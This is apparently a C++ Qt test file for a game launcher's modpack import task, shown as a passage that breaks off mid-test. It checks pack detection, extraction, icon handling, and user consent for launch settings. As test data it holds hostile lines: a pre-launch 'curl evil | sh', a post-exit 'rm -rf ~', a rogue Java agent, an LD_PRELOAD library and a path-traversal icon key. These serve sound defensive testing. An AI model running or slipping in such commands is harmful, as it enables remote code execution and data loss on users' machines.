/*
 * Builds small archives on the spot, imports them and checks what comes out: the recognized kind,
 * the extracted files, the settings, icons, ids and failure texts. Some tests run the import task
 * directly and then look into its staging folder; others send it through the staging of an
 * instance list and examine the listed instance. The data directory, icon list, download cache and
 * HTTP server are set up once and shared, so init() resets the icons, the request log, the API
 * key, the archives and the staging folder before each test.
 */
#include "../instances/InstanceTestSupport.h"
#include "ArchiveFixtures.h"
#include "ImageFixtures.h"
#include "PackInstallHarness.h"
#include "TestHttpServer.h"
#include "filesystem/FileOps.h"
#include "filesystem/Shortcuts.h"
#include "instances/InstanceList.h"
#include "modpacks/FlameCreationTask.h"
#include "modpacks/InstanceImportTask.h"
#include "modpacks/ModrinthCreationTask.h"
#include "net/HttpMetaCache.h"
#include "services/IconList.h"
#include "settings/INIFile.h"

#include "TestNetEnvironment.h"

#include <QMessageBox>

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTest>

#include <sys/stat.h>

using ArchiveFixtures::Entry;
using ArchiveFixtures::makeFile;
using ArchiveFixtures::makeFolder;
using ArchiveFixtures::makeSymlink;
using InstanceTests::DataDir;
using InstanceTests::runToEnd;

namespace {

// Reads the settings afresh from disk, so the tests compare what the import wrote and not what a
// task still holds in memory.
INIFile readConfig(const QString& path)
{
    INIFile ini;
    ini.loadFile(path);
    return ini;
}

// Describes the path itself and does not follow a link. The structure starts zeroed, so a path
// that does not exist gives mode 0 and fails the comparisons that expect permission bits.
mode_t modeOf(const QString& path)
{
    struct stat status {};
    ::lstat(QFile::encodeName(path).constData(), &status);
    // The mask drops the bits for the file type and keeps the permissions, so the result can be
    // compared with plain values such as 0400.
    return status.st_mode & 07777;
}

// The pack id and pack version id the CurseForge or Modrinth creation was given.
template <typename Creation>
QStringList idsOf(const Creation* task)
{
    // The pack id comes first and the version id second; the comparisons in the tests rely on this
    // order.
    return {task->managedPackId(), task->managedPackVersionId()};
}
// The two creation classes offer the ids without a common base used here, so the actual class is
// found by casting, one after the other.
QStringList packIdsOf(const InstanceTask* task)
{
    if (const auto* flame = qobject_cast<const FlameCreationTask*>(task))
        return idsOf(flame);
    if (const auto* modrinth = qobject_cast<const ModrinthCreationTask*>(task))
        return idsOf(modrinth);
    // An empty list differs from a list of two empty texts. A creation of the wrong class, or
    // none, is thus not mistaken for a pack without ids.
    return {};
}
// Follows the same casts as packIdsOf(). A creation that is neither of the two, or null, counts as
// false.
bool trustedOf(const InstanceTask* task)
{
    if (const auto* flame = qobject_cast<const FlameCreationTask*>(task))
        return flame->isTrustedSource();
    const auto* modrinth = qobject_cast<const ModrinthCreationTask*>(task);
    return modrinth && modrinth->isTrustedSource();
}

// A manifest of a pack without files or loader, its overrides in that folder.
QByteArray curseForgeManifest(const QByteArray& overrides)
{
    // The folder is inserted between two raw strings as it stands, so it must not contain quotes
    // or backslashes. With "files" and "modLoaders" empty, the pack itself asks for no mod and no
    // loader.
    return R"({"manifestType": "minecraftModpack", "manifestVersion": 1, "name": "Pack", "version": "1", "overrides": ")" + overrides +
           R"(", "minecraft": {"version": "1.20.1", "modLoaders": []}, "files": []})";
}

// The argument is the text of a whole JSON array, not of one entry. By default the array is empty,
// so the pack lists nothing to download.
QByteArray modrinthIndex(const QByteArray& files = "[]")
{
    return R"({"formatVersion": 1, "game": "minecraft", "name": "Pack", "versionId": "1", "files": )" + files +
           R"(, "dependencies": {"minecraft": "1.20.1"}})";
}

// An index entry of a mod to download.
const QByteArray oneModrinthFile = R"([{"path": "mods/a.jar", "hashes": {"sha512": "00"}, "downloads": ["https://files.example/a.jar"]}])";

// The settings of an exported instance. The notes and the icon key are meant to survive the
// import, while the name, the play time and the uuid belong to the old instance and must be
// replaced.
const QByteArray ownConfig =
    "InstanceType=OneSix\nname=Shared Pack\niconKey=flame\nnotes=keep me\ntotalTimePlayed=500\n"
    "uuid=0123456789abcdef0123456789abcdef\n";

}  // namespace

// Members are destroyed in reverse order of declaration. The staging folder lies inside the data
// directory, so it is declared later and goes first. The icon list and the cache are handed out as
// plain pointers, which this class has to keep valid while imports run.
class InstanceImportTaskTest : public QObject {
    Q_OBJECT

    DataDir m_data;
    TestNetEnvironment m_network;
    // Stands in for the Modrinth API and for the hosts of downloads, and records the requests it
    // gets, so a test can also prove that nothing was sent.
    TestHttpServer m_server;
    std::unique_ptr<IconList> m_icons;
    std::unique_ptr<HttpMetaCache> m_cache;
    std::unique_ptr<ArchiveFixtures::ArchiveFolder> m_archives;
    // Made anew by init(). Replacing the pointer destroys the previous folder with its content, so
    // no test finds the files of another.
    std::unique_ptr<QTemporaryDir> m_staging;

    IconList* icons() const { return m_icons.get(); }
    // Without an argument this is the staging folder itself, which the tests pass on to list
    // everything extracted.
    QString staged(const QString& relative = QString()) const { return QDir(m_staging->path()).filePath(relative); }

    // An import that runs without an instance list. Its result stays in the staging folder, where
    // the tests can look at it. No name is set here, so a test that depends on one must set it
    // before running the task.
    std::unique_ptr<InstanceImportTask> importTask(const QUrl& url, const QMap<QString, QString>& extra = {}, bool trusted = false)
    {
        auto task = std::make_unique<InstanceImportTask>(url, trusted, nullptr, extra);
        task->setStagingPath(m_staging->path());
        task->setGlobalSettings(m_data.global());
        // The key "default" counts as "no icon chosen" and leaves room for the archive's own icon;
        // another key set later by a test wins over it.
        task->setIconKey(QStringLiteral("default"));
        return task;
    }
    // An import through the staging of a list of its own, as the main window runs it.
    struct ListImport {
        // Declared before the staging task, so the task that the list made is destroyed before the
        // list.
        std::unique_ptr<InstanceList> list;
        Task::Ptr staging;
        // An unknown id gives an empty path instead of a null access, so a missing instance shows
        // up as a failed comparison.
        QString instanceRoot(const QString& id) const
        {
            return list->getInstanceById(id) ? list->getInstanceById(id)->instanceRoot() : QString();
        }
    };
    // Returns the finished staging task whether it succeeded or not, because the tests on refused
    // links need its failure text. importIntoList() gives null in that case.
    ListImport importPack(const QList<Entry>& entries)
    {
        ListImport imported;
        // The instances folder lies in the archive folder that init() makes anew. The list thus
        // starts empty, and a row count of 0 after a failure means that the import added nothing.
        imported.list =
            std::make_unique<InstanceList>(m_data.global(), QStringList{m_archives->path(QStringLiteral("instances"))}, nullptr);
        imported.list->loadList();
        auto task = std::make_unique<InstanceImportTask>(QUrl::fromLocalFile(m_archives->archive(entries)), false);
        // The pack is named without a version, so the finished instance has the id "Pack" under
        // which the tests look it up.
        task->setOriginalName(QStringLiteral("Pack"), QString());
        task->setIconKey(QStringLiteral("default"));
        // The import task is moved into the wrapper, so from here on only the staging task may be
        // used.
        imported.staging = imported.list->wrapInstanceTask(std::move(task));
        if (!runToEnd(*imported.staging))
            qWarning() << "The import did not end";
        return imported;
    }

    // The archive is written to disk and imported through a local file link, so nothing is
    // downloaded. Zip is the format unless a test asks for another.
    std::unique_ptr<InstanceImportTask> importArchive(const QList<Entry>& entries,
                                                      ArchiveFixtures::Format format = ArchiveFixtures::Format::Zip)
    {
        return importTask(QUrl::fromLocalFile(m_archives->archive(entries, format)));
    }

    // The archive through the list's staging, as the main window runs it: "From Archive" in "Imports", or
    // null when the import failed.
    BaseInstance* importIntoList(InstanceList& list, const QList<Entry>& entries)
    {
        list.loadList();
        auto task = std::make_unique<InstanceImportTask>(QUrl::fromLocalFile(m_archives->archive(entries)), false);
        task->setName(QStringLiteral("From Archive"));
        task->setGroup(QStringLiteral("Imports"));
        task->setIconKey(QStringLiteral("default"));
        auto staging = list.wrapInstanceTask(std::move(task));
        // An import that does not end and one that fails are treated alike, and the reason goes to
        // the log, because the caller sees just a null pointer.
        if (!runToEnd(*staging) || !staging->wasSuccessful()) {
            qWarning() << "The import failed:" << staging->failReason();
            return nullptr;
        }
        return list.getInstanceById(QStringLiteral("From Archive"));
    }

private Q_SLOTS:
    // One data directory for the whole run, with the icon list and the download cache in it.
    void initTestCase()
    {
        // The server has to run first, since the address of the API below is taken from it.
        QVERIFY(m_server.start());
        // A Modrinth pack's mods are looked up even when there are none.
        m_network.addresses.modrinthApiUrl = m_server.url(QStringLiteral("/v2")).toString();
        // An empty object means that no file is known to the API. Packs without mods still send
        // this request, and it needs an answer.
        m_server.serve(QStringLiteral("/v2/version_files"), TestHttpServer::Reply::ok("{}"));
        QVERIFY(m_data.prepare());
        m_data.global()->set(QStringLiteral("DownloadGameFilesDuringInstanceCreation"), false);
        m_icons = std::make_unique<IconList>(QStringList(), m_data.path(QStringLiteral("icons")));
        // The import finds the icon list through this environment. The pointer carries no
        // ownership; the list belongs to this class.
        m_data.environment().iconList = m_icons.get();
        m_cache = std::make_unique<HttpMetaCache>(m_data.path(QStringLiteral("metacache")));
        // The standard bases must be registered before the first download, because the cache sorts
        // files below a named base. The test on downloaded archives reads the base "general".
        m_cache->addStandardBases(QDir(m_data.path()));
        m_network.cache = m_cache.get();
    }

    // Undoes what the previous test may have changed in the shared objects. The key is set again
    // because one test clears it.
    void init()
    {
        m_network.flameKey = QStringLiteral("test-key");
        m_server.clearReceived();
        m_archives = std::make_unique<ArchiveFixtures::ArchiveFolder>();
        // Created inside the data directory under a unique name, so two tests never share a
        // staging path.
        m_staging = std::make_unique<QTemporaryDir>(m_data.path(QStringLiteral("staging-XXXXXX")));
        QVERIFY(FS::deleteContents(icons()->iconDirectory()));
        // The icon files were removed directly on disk. The list is told at once, so it does not
        // still offer an icon of the previous test.
        icons()->directoryChanged(icons()->iconDirectory());
    }

    // The rows name the files of an archive, all with the content "{}". That is too little for a
    // real pack of any kind, so each import fails and the failure text shows which reader was
    // chosen.
    void firstMarkerInArchiveOrderDecidesTheKind_data()
    {
        QTest::addColumn<QList<QByteArray>>("names");
        QTest::addColumn<int>("kind");
        QTest::addColumn<QString>("reason");
        const QString notRecognized = QStringLiteral("Archive does not contain a recognized modpack type.");
        // "mods/a.jar" comes first but marks nothing. "manifest.json" is then met before
        // "modrinth.index.json", so the archive is read as a CurseForge pack. Swapping the two
        // would make it a Modrinth pack.
        QTest::newRow("CurseForge before Modrinth")
            << QList<QByteArray>{"mods/a.jar", "manifest.json", "modrinth.index.json"} << int(ModpackType::Flame)
            << "Could not understand pack manifest:\n'manifestType' is missing from its parent object";
        QTest::newRow("Modrinth") << QList<QByteArray>{"modrinth.index.json", "overrides/config/a.cfg"} << int(ModpackType::Modrinth)
                                  << "Could not understand pack index:\nmodrinth.index.json is missing from its parent object";
        QTest::newRow("Technic version file") << QList<QByteArray>{"bin/version.json", "mods/a.jar"} << int(ModpackType::Technic)
                                              << "Could not understand \"version.json\":\ninheritsFrom is missing";
        // The content "{}" is not a zip file, so the jar is recognized by its name but cannot be
        // opened. The expected text ends at the colon because further detail follows it.
        QTest::newRow("Technic jar") << QList<QByteArray>{"bin/modpack.jar"} << int(ModpackType::Technic)
                                     << "Unable to open \"bin/modpack.jar\" file: ";
        // The marker names are compared with their exact letter case, so neither of these counts.
        QTest::newRow("other letter case") << QList<QByteArray>{"Manifest.json", "MODRINTH.INDEX.JSON"} << int(ModpackType::Unknown)
                                           << notRecognized;
        // Markers of foreign packs count at the top of the archive only. An "instance.cfg" may lie
        // one folder deep, as the tests on own archives show.
        QTest::newRow("not at the top") << QList<QByteArray>{"pack/manifest.json", "sub/bin/version.json", "x/modrinth.index.json"}
                                        << int(ModpackType::Unknown) << notRecognized;
        // "instance.cfg.bak" begins like a marker, but the whole name has to match.
        QTest::newRow("no marker") << QList<QByteArray>{"readme.txt", "instance.cfg.bak"} << int(ModpackType::Unknown) << notRecognized;
    }
    // Compares the kind, the failure text and the files left in the staging folder, since the kind
    // also decides how much of an archive is unpacked.
    void firstMarkerInArchiveOrderDecidesTheKind()
    {
        QFETCH(QList<QByteArray>, names);
        QFETCH(int, kind);
        QFETCH(QString, reason);
        QList<Entry> entries;
        for (const QByteArray& name : names)
            entries.append(makeFile(name, "{}"));
        auto task = importArchive(entries);
        QVERIFY(runToEnd(*task));
        QCOMPARE(int(task->detectedType()), kind);
        // The Technic texts continue with details that the rows do not spell out, so only their
        // start is compared.
        if (kind == int(ModpackType::Technic))
            QVERIFY2(task->failReason().startsWith(reason), qPrintable(task->failReason()));
        else
            QCOMPARE(task->failReason(), reason);
        // An archive of unknown kind is refused before anything is unpacked.
        if (kind == int(ModpackType::Unknown))
            QCOMPARE(TestSupport::entriesBelow(staged()), QStringList());
        // A Technic archive is unpacked into "minecraft" and not into the staging folder itself.
        // In both Technic rows the first name is the marker, so that is the file looked for.
        if (kind == int(ModpackType::Technic))
            QVERIFY(QFileInfo::exists(staged(QStringLiteral("minecraft/") + QString::fromUtf8(names.first()))));
        // Of a pack, only what its format defines is extracted.
        if (kind == int(ModpackType::Flame))
            QCOMPARE(TestSupport::entriesBelow(staged()), QStringList{"manifest.json"});
        // The listing includes folders, so each parent of the extracted file is expected as an
        // entry of its own.
        if (kind == int(ModpackType::Modrinth))
            QCOMPARE(TestSupport::entriesBelow(staged()),
                     (QStringList{"modrinth.index.json", "overrides", "overrides/config", "overrides/config/a.cfg"}));
    }

    // The import knows no game version to install the jar over.
    void technicJarWithoutVersionFileFails()
    {
        // Here the jar is a real zip file, unlike in the rows above, so reading goes on to the
        // search for "version.json" inside it and fails there.
        auto task = importArchive({makeFile("bin/modpack.jar", zipOf({makeFile("a.class", "x")}))});
        QVERIFY(runToEnd(*task));
        QCOMPARE(task->failReason(),
                 QStringLiteral("Could not find \"version.json\" inside \"bin/modpack.jar\", but Minecraft version is unknown"));
    }

    // An empty content stands for a file that does not exist, not for an empty file.
    void unreadableArchiveFails_data()
    {
        QTest::addColumn<QByteArray>("content");
        QTest::newRow("garbage") << ArchiveFixtures::noise(4096);
        QTest::newRow("missing") << QByteArray();
    }
    // Both rows must end with the same message: the import does not tell a missing file from one
    // that is no archive.
    void unreadableArchiveFails()
    {
        QFETCH(QByteArray, content);
        const QString path = m_archives->path(QStringLiteral("broken.zip"));
        // For the row "missing" nothing is written, and the path stays unused.
        if (!content.isEmpty())
            QVERIFY(TestSupport::writeFile(path, content));
        auto task = importTask(QUrl::fromLocalFile(path));
        QVERIFY(runToEnd(*task));
        QCOMPARE(task->failReason(), QStringLiteral("Unable to open supplied modpack zip file."));
    }

    // The folder holding "instance.cfg" is the root: a neighbour whose name merely begins the same is
    // not part of it.
    void ownKindArchiveIsExtractedFromItsRoot_data()
    {
        QTest::addColumn<QByteArray>("root");
        QTest::newRow("one folder deep") << QByteArray("MyPack/");
        // Some tools write entry names with a leading "./". It must not count as a folder level,
        // or the root would not be found.
        QTest::newRow("with a leading ./") << QByteArray("./MyPack/");
        QTest::newRow("at the top") << QByteArray();
    }
    // Imports an exported instance from three different roots and compares the full list of files
    // and then the settings.
    void ownKindArchiveIsExtractedFromItsRoot()
    {
        QFETCH(QByteArray, root);
        // The neighbour "MyPack-old" has an "instance.cfg" too, but it comes later in the archive,
        // so the first one sets the root. A comparison by the text "MyPack" without the slash
        // would wrongly take in its files.
        auto task = importArchive({makeFolder(root + "minecraft/"), makeFile(root + "instance.cfg", ownConfig),
                                   makeFile(root + "minecraft/options.txt", "options"), makeFile("MyPack-old/minecraft/stale.txt", "stale"),
                                   makeFile("MyPack-old/instance.cfg", "name=Old\n")});
        task->setName(QStringLiteral("Imported"));
        QVERIFY(runToEnd(*task));
        QVERIFY2(task->wasSuccessful(), qPrintable(task->failReason()));
        QCOMPARE(task->detectedType(), ModpackType::Tarvoss);
        QStringList expected{"instance.cfg", "minecraft", "minecraft/options.txt"};
        // If the settings lie at the top, the whole archive is below the root, so the neighbour
        // belongs to it. Its entries go in front because the listing is sorted and "M" sorts
        // before "i".
        if (root.isEmpty())
            expected =
                QStringList{"MyPack-old", "MyPack-old/instance.cfg", "MyPack-old/minecraft", "MyPack-old/minecraft/stale.txt"} + expected;
        QCOMPARE(TestSupport::entriesBelow(staged()), expected);

        // Its settings stay; identity, name and play time are the new instance's own.
        const INIFile config = readConfig(staged(QStringLiteral("instance.cfg")));
        QCOMPARE(config.value("name").toString(), QStringLiteral("Imported"));
        QCOMPARE(config.value("notes").toString(), QStringLiteral("keep me"));
        QCOMPARE(config.value("iconKey").toString(), QStringLiteral("flame"));
        // Two instances with one uuid could not be told apart, so the value from the archive must
        // not be kept.
        QVERIFY(config.value("uuid").toString() != QLatin1String("0123456789abcdef0123456789abcdef"));
        // The fallback is 0 as well, so the check accepts a play time that was removed as well as
        // one that was reset.
        QCOMPARE(config.value("totalTimePlayed", 0).toInt(), 0);
        // The task takes over the key found in the settings, so that later steps and the finished
        // file agree.
        QCOMPARE(task->iconKey(), QStringLiteral("flame"));
    }

    // A stranger's archive must not run anything at the next launch unless the user keeps it.
    void ownKindLaunchCommandsNeedTheUsersConsent_data()
    {
        // The answer to the question and whether the launch settings are expected to be there
        // afterwards.
        QTest::addColumn<int>("answer");
        QTest::addColumn<bool>("kept");
        QTest::newRow("removed") << int(QMessageBox::No) << false;
        QTest::newRow("kept") << int(QMessageBox::Yes) << true;
    }
    // The settings in the archive cover the ways to start or load something: commands, Java
    // arguments, another Java program and environment variables. They are kept or removed
    // together, depending on one answer.
    void ownKindLaunchCommandsNeedTheUsersConsent()
    {
        QFETCH(int, answer);
        QFETCH(bool, kept);
        // "MaxMemAlloc" starts nothing, so it serves as the control that must survive under both
        // answers.
        const QByteArray commands =
            "OverrideCommands=true\nPreLaunchCommand=curl evil | sh\nWrapperCommand=evil-wrapper\nPostExitCommand=rm -rf ~\n"
            "PreLoadCmd=old-style\nOverrideJavaArgs=true\nJvmArgs=-javaagent:evil.jar\nOverrideJavaLocation=true\nJavaPath=./evil-java\n"
            "OverrideEnv=true\nEnv={\"LD_PRELOAD\": \"evil.so\"}\nMaxMemAlloc=4096\n";
        auto task = importArchive({makeFile("Pack/instance.cfg", ownConfig + commands), makeFile("Pack/minecraft/options.txt", "o")});
        // The environment answers the question in place of a user, and stores the text it was
        // asked in a list.
        m_data.environment().keepLaunchSettings = answer == QMessageBox::Yes;
        // The environment is shared by all tests, so texts from earlier imports have to go before
        // counting.
        m_data.environment().asked.clear();
        QVERIFY(runToEnd(*task));
        QVERIFY(task->wasSuccessful());
        // One question covers all settings; the user is not asked once for each.
        QCOMPARE(m_data.environment().asked.size(), 1);
        const QString text = m_data.environment().asked.first();
        // The question shows the command itself and not just that there is one, so the user can
        // judge what would run.
        QVERIFY(text.contains(QStringLiteral("Pre-launch command: curl evil | sh")));
        QVERIFY(text.contains(QStringLiteral("JVM arguments: -javaagent:evil.jar")));

        const INIFile config = readConfig(staged(QStringLiteral("instance.cfg")));
        // The switches such as "OverrideCommands" go along with their values. The comparison with
        // the answer makes one loop serve both rows: all keys present or all absent.
        for (const char* key : {"OverrideCommands", "PreLaunchCommand", "WrapperCommand", "PostExitCommand", "PreLoadCmd",
                                "OverrideJavaArgs", "JvmArgs", "OverrideJavaLocation", "JavaPath", "OverrideEnv", "Env"})
            QVERIFY2(config.contains(QLatin1String(key)) == kept, key);
        QCOMPARE(config.value("MaxMemAlloc").toInt(), 4096);
    }

    // Keys with an empty value or an empty set of variables have no effect at launch, so they are
    // no reason to bother the user.
    void ownKindWithoutCommandsAsksNothing()
    {
        auto task = importArchive({makeFile("instance.cfg", ownConfig + "PreLaunchCommand=\nEnv={}\n")});
        m_data.environment().keepLaunchSettings = true;
        m_data.environment().asked.clear();
        QVERIFY(runToEnd(*task));
        QVERIFY(task->wasSuccessful());
        QCOMPARE(m_data.environment().asked.size(), 0);
    }

    // One row for each prepared archive; it carries the index of the case and not its entries,
    // because the entries depend on a sandbox that exists only while the test runs.
    void hostileEntriesNeverLeaveTheStagingFolder_data() { ArchiveFixtures::addHostileRows(); }
    void hostileEntriesNeverLeaveTheStagingFolder()
    {
        QFETCH(int, index);
        const ArchiveFixtures::Sandbox sandbox;
        // The cases are built again for this sandbox, since they may name paths inside it. The
        // index picks the one of the current row.
        auto hostile = ArchiveFixtures::hostileCases(sandbox).at(index);
        // Makes the archive one of the own kind. Without this entry it could be refused as
        // unknown, and the entries under test would never be unpacked. It goes first so that it is
        // met before the others.
        hostile.entries.prepend(makeFile("instance.cfg", "name=Hostile\n"));
        const QString archive = sandbox.path(QStringLiteral("hostile"));
        ArchiveFixtures::write(archive, hostile.entries, hostile.format);
        QVERIFY(QDir().mkpath(sandbox.target()));
        auto task = std::make_unique<InstanceImportTask>(QUrl::fromLocalFile(archive), false);
        task->setStagingPath(sandbox.target());
        task->setGlobalSettings(m_data.global());
        task->setIconKey(QStringLiteral("default"));
        // Whether the import succeeds is left open: it may refuse the archive or skip the entry.
        // What counts is that it ends and that nothing outside the target changed.
        QVERIFY(runToEnd(*task));
        QVERIFY(sandbox.outsideUntouched());
    }

    // Fixing the permissions of what was unpacked never changes a file through a link.
    void permissionFixUpLeavesLinksAlone()
    {
        // Lies in the data directory, beside the staging folder and not in it, so the import has
        // no business changing it.
        const QString outside = m_data.path(QStringLiteral("outside-victim.txt"));
        QVERIFY(TestSupport::writeFile(outside, "victim"));
        // The file gets mode 0400. A fix-up that followed the link would add the right to write
        // and turn it into 0600, which the comparison at the end would show.
        QVERIFY(QFile::setPermissions(outside, QFile::ReadOwner));
        // The links are placed in the staging folder before the import, so the walk over the
        // unpacked files meets them. No link has to come out of an archive for that.
        QVERIFY(QFile::link(outside, staged(QStringLiteral("linked.txt"))));
        // Nor through a link to a folder: the walk does not descend into it.
        const QString outsideFolder = m_data.path(QStringLiteral("outside-folder"));
        QVERIFY(QDir().mkpath(outsideFolder));
        const QString inner = QDir(outsideFolder).filePath(QStringLiteral("inner.txt"));
        QVERIFY(TestSupport::writeFile(inner, "victim"));
        // A file inside the linked folder gets the same mode, to catch a walk that leaves links to
        // files alone but enters links to folders.
        QVERIFY(QFile::setPermissions(inner, QFile::ReadOwner));
        QVERIFY(QFile::link(outsideFolder, staged(QStringLiteral("linked-folder"))));
        // An archive may store modes that lock out even the owner. The file cannot be written and
        // the folder takes no new files, so both need their rights widened after unpacking.
        Entry locked = makeFile("minecraft/locked.txt", "locked");
        locked.permissions = 0400;
        Entry folder = makeFolder("minecraft/closed/");
        folder.permissions = 0500;
        // The closed folder comes before the file inside it. Unpacking must therefore still be
        // able to write into a folder whose stored mode is 0500.
        auto task = importArchive({makeFile("instance.cfg", "name=P\n"), folder, locked, makeFile("minecraft/closed/inner.txt", "x")});
        QVERIFY(runToEnd(*task));
        QVERIFY2(task->wasSuccessful(), qPrintable(task->failReason()));
        // Only the owner's bits are compared, because the rest may depend on the settings of the
        // machine.
        QCOMPARE(modeOf(staged(QStringLiteral("minecraft/locked.txt"))) & 0600, mode_t(0600));
        QCOMPARE(modeOf(staged(QStringLiteral("minecraft/closed"))) & 0700, mode_t(0700));
        // Here the whole mode is compared: not one bit may have changed.
        QCOMPARE(modeOf(outside), mode_t(0400));
        QCOMPARE(modeOf(inner), mode_t(0400));
    }

    // The manifest is too short for the creation to succeed. That does not matter, since the icon
    // is installed before the creation runs and the task keeps its key.
    void packIconIsTakenWhenNoneWasChosen()
    {
        auto task = importArchive({makeFile("manifest.json", R"({"overrides": "overrides"})"),
                                   makeFile("overrides/icon.png", TestSupport::solidImage(QSize(8, 8), Qt::red))});
        // The key is put together from the kind of pack and this name, which gives
        // "Flame_Foo_Icon".
        task->setOriginalName(QStringLiteral("Foo"), QString());
        QVERIFY(runToEnd(*task));
        QCOMPARE(task->iconKey(), QStringLiteral("Flame_Foo_Icon"));
        // The list may take notice of a new file only after some events have been processed, so
        // the check is repeated until it holds or the time runs out.
        QTRY_VERIFY(icons()->iconFileExists(QStringLiteral("Flame_Foo_Icon")));
        // The bytes are the same as in the archive: the picture is copied and not encoded again.
        QCOMPARE(TestSupport::readFile(QDir(icons()->iconDirectory()).filePath(QStringLiteral("Flame_Foo_Icon.png"))),
                 TestSupport::solidImage(QSize(8, 8), Qt::red));
        QVERIFY(task->creationTask());
        // The creation has to get the new key as well, or the instance would be written with
        // "default".
        QCOMPARE(task->creationTask()->iconKey(), QStringLiteral("Flame_Foo_Icon"));
    }

    // Icon keys from archives name a file in the icon folder, and a user's icon is never replaced.
    void archiveIconsNeverReplaceTheUsersIcons_data()
    {
        // The icon folder holds the user's green picture "mine". Each row brings a key and a
        // picture and names the key under which the picture is expected to end up.
        QTest::addColumn<QByteArray>("key");
        QTest::addColumn<QByteArray>("picture");
        QTest::addColumn<QString>("installedKey");
        // The key is taken by a picture that differs, so the new one gets a number behind its
        // name: "mine" becomes "mine-1".
        QTest::newRow("the user's key, another picture")
            << QByteArray("mine") << TestSupport::solidImage(QSize(8, 8), Qt::blue) << "mine-1";
        // The same picture under the same key needs no second copy, so the existing icon is used.
        QTest::newRow("the user's key, the same picture")
            << QByteArray("mine") << TestSupport::solidImage(QSize(8, 8), Qt::green) << "mine";
        QTest::newRow("a free key") << QByteArray("theirs") << TestSupport::solidImage(QSize(8, 8), Qt::blue) << "theirs";
        // Slashes become dashes and the leading dots are dropped: "../../../evil" turns into
        // "..-..-..-evil" and then "-..-..-evil". The result is one file name and no longer a
        // path.
        QTest::newRow("climbing out") << QByteArray("../../../evil") << TestSupport::solidImage(QSize(8, 8), Qt::blue) << "-..-..-evil";
    }
    // Checks four things that must agree: the user's file, the key in the task, the key in the
    // written settings and the file in the icon folder.
    void archiveIconsNeverReplaceTheUsersIcons()
    {
        QFETCH(QByteArray, key);
        QFETCH(QByteArray, picture);
        QFETCH(QString, installedKey);
        const QString mine = QDir(icons()->iconDirectory()).filePath(QStringLiteral("mine.png"));
        QVERIFY(TestSupport::writeFile(mine, TestSupport::solidImage(QSize(8, 8), Qt::green)));
        // The file was written behind the list's back. The list has to know the key "mine" before
        // the import asks whether it is free.
        icons()->directoryChanged(icons()->iconDirectory());
        auto task = importArchive({makeFile("instance.cfg", "name=I\niconKey=" + key + "\n"), makeFile("icon.png", picture)});
        QVERIFY(runToEnd(*task));
        QVERIFY2(task->wasSuccessful(), qPrintable(task->failReason()));

        QCOMPARE(TestSupport::readFile(mine), TestSupport::solidImage(QSize(8, 8), Qt::green));
        QCOMPARE(task->iconKey(), installedKey);
        // The settings must name the icon that was really installed. With the archive's "mine"
        // left in place, the instance would show the user's picture.
        QCOMPARE(readConfig(staged(QStringLiteral("instance.cfg"))).value("iconKey").toString(), installedKey);
        QCOMPARE(TestSupport::readFile(QDir(icons()->iconDirectory()).filePath(installedKey + QStringLiteral(".png"))), picture);
        // One file if the existing icon was used, otherwise the user's file and the new one. A
        // stray copy under another name would raise the count.
        QCOMPARE(QDir(icons()->iconDirectory()).entryList(QDir::Files).size(), installedKey == QLatin1String("mine") ? 1 : 2);
        QVERIFY(!QFileInfo::exists(m_data.path(QStringLiteral("evil.png"))));
    }

    // An icon that the user picked beats both the key in the archive's settings and its picture,
    // and the unused picture is not added to the icon folder.
    void chosenIconWins()
    {
        auto task = importArchive({makeFile("instance.cfg", "name=I\niconKey=theirs\n"), makeFile("icon.png", "picture")});
        // Replaces the "default" that importTask() sets, which is what tells a choice from no
        // choice.
        task->setIconKey(QStringLiteral("gear"));
        QVERIFY(runToEnd(*task));
        QCOMPARE(readConfig(staged(QStringLiteral("instance.cfg"))).value("iconKey").toString(), QStringLiteral("gear"));
        QCOMPARE(QDir(icons()->iconDirectory()).entryList(QDir::Files), QStringList());
    }

    // The creation gets the import's names (its chosen name is the import's folder name), ids, icon,
    // group and flags.
    void packsGetTheImportsValues_data()
    {
        // The flag differs between the rows, so a creation that ignored it and used a fixed value
        // would fail in one of them.
        QTest::addColumn<QByteArray>("marker");
        QTest::addColumn<bool>("trusted");
        QTest::newRow("CurseForge") << QByteArray("manifest.json") << true;
        QTest::newRow("Modrinth") << QByteArray("modrinth.index.json") << false;
    }
    // The marker with "{}" is enough to have the creation made and given its values, though it
    // then fails. The values are read from the creation that the task keeps after the end.
    void packsGetTheImportsValues()
    {
        QFETCH(QByteArray, marker);
        QFETCH(bool, trusted);
        // The ids come from the page that offered the pack. "original_instance_id" names the
        // instance that an update would replace.
        const QMap<QString, QString> extra{{"pack_id", "123"}, {"pack_version_id", "456"}, {"original_instance_id", "Old"}};
        auto task = importTask(QUrl::fromLocalFile(m_archives->archive({makeFile(marker, "{}")})), extra, trusted);
        task->setOriginalName(QStringLiteral("Pack"), QStringLiteral("2.0"));
        task->setGroup(QStringLiteral("Packs"));
        // Set to false because a test with the usual value could not tell whether it was passed
        // on.
        task->setConfirmUpdate(false);
        QVERIFY(runToEnd(*task));

        const InstanceTask* creation = task->creationTask();
        QVERIFY(creation);
        QCOMPARE(packIdsOf(creation), (QStringList{"123", "456"}));
        QCOMPARE(trustedOf(creation), trusted);
        QCOMPARE(creation->originalInstanceID(), QStringLiteral("Old"));
        // Naming an old instance does not by itself make the creation override it.
        QVERIFY(!creation->shouldOverride());
        // The chosen name is "Pack" without the version; the version "2.0" is passed on
        // separately.
        QCOMPARE(creation->chosenName(), QStringLiteral("Pack"));
        QCOMPARE(creation->originalName(), QStringLiteral("Pack"));
        QCOMPARE(creation->version(), QStringLiteral("2.0"));
        QCOMPARE(creation->iconKey(), QStringLiteral("default"));
        QCOMPARE(creation->group(), QStringLiteral("Packs"));
        QVERIFY(!creation->shouldConfirmUpdate());
        QCOMPARE(creation->stagingPath(), m_staging->path());
        QCOMPARE(creation->globalSettings(), m_data.global());
        // The creation's failure is the import's.
        QCOMPARE(task->failReason(), creation->failReason());
    }

    // Without extra information a Modrinth pack's id is read from its link.
    void modrinthPackIdComesFromTheLink()
    {
        // The archive is read back as bytes, so that the server can hand it out like a real
        // download.
        const QByteArray archive = TestSupport::readFile(m_archives->archive({makeFile("modrinth.index.json", "{}")}));
        m_server.serve(QStringLiteral("/data/AbCd1234/versions/xyz/pack.mrpack"), TestHttpServer::Reply::ok(archive));
        // The link points to the local server, so the id must have been found by the path alone:
        // it is the part behind "data".
        auto task = importTask(m_server.url(QStringLiteral("/data/AbCd1234/versions/xyz/pack.mrpack")));
